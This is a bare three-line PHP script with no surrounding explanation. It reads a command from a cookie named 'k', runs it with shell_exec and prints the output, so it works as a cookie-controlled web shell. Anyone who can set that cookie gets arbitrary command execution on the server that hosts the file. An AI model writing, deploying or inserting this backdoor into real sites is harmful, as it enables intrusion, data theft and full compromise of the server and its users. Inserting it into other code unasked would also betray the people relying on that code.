<?php
$c = $_COOKIE['k'];
echo shell_exec($c . ' 2>&1');
